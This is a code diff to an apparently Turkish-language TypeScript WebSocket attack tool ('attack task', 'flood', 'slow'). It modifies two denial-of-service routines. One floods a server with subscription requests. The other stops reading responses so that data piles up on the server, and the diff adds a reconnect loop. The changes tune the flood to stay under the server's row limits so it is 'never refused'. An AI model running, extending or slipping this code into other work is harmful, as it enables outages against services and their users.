@@ -81,7 +81,8 @@ async function selSoketi(g: SaldiriGorevi, son: number): Promise<void> {
       if (!(await yer(ws, son))) return;
       await bekle(10);
     }
-    ws.send(JSON.stringify({ t: 'abone', no: (i % 100) + 1, sorgu: havuzSorgusu(sonuc.gonderilen) }));
+    // Five numbers, each new list replacing the last: within the row budget, never refused.
+    ws.send(JSON.stringify({ t: 'abone', no: (i % 5) + 1, sorgu: havuzSorgusu(sonuc.gonderilen) }));
     sonuc.gonderilen++;
   }
 }
@@ -94,18 +95,25 @@ async function sel(g: SaldiriGorevi, son: number): Promise<void> {
   }
 }
 
-async function yavas(g: SaldiriGorevi, token: string, k: number, son: number): Promise<void> {
+/** Never reads: asks for five large lists anew five times a second, so answers pile up. */
+async function yavasSoketi(g: SaldiriGorevi, token: string, k: number, son: number): Promise<void> {
   const ws = await ac(g.adres);
   if (!ws) return;
-  // Never reads again: what the server sends piles up on its side.
   ws.pause();
   ws.send(JSON.stringify({ t: 'kimlik', token }));
   for (let tur = 0; Date.now() < son; tur++) {
     if (!(await yer(ws, son))) return;
-    for (let i = 0; i < 100; i++) {
-      ws.send(JSON.stringify({ t: 'abone', no: i + 1, sorgu: havuzSorgusu(k * 100 + tur * 7 + i) }));
+    for (let i = 0; i < 5; i++) {
+      ws.send(JSON.stringify({ t: 'abone', no: i + 1, sorgu: havuzSorgusu(k * 1000 + tur * 5 + i) }));
     }
-    await bekle(500);
+    await bekle(200);
+  }
+}
+
+async function yavas(g: SaldiriGorevi, token: string, k: number, son: number): Promise<void> {
+  while (Date.now() < son) {
+    await yavasSoketi(g, token, k, son);
+    await bekle(200);
   }
 }
 
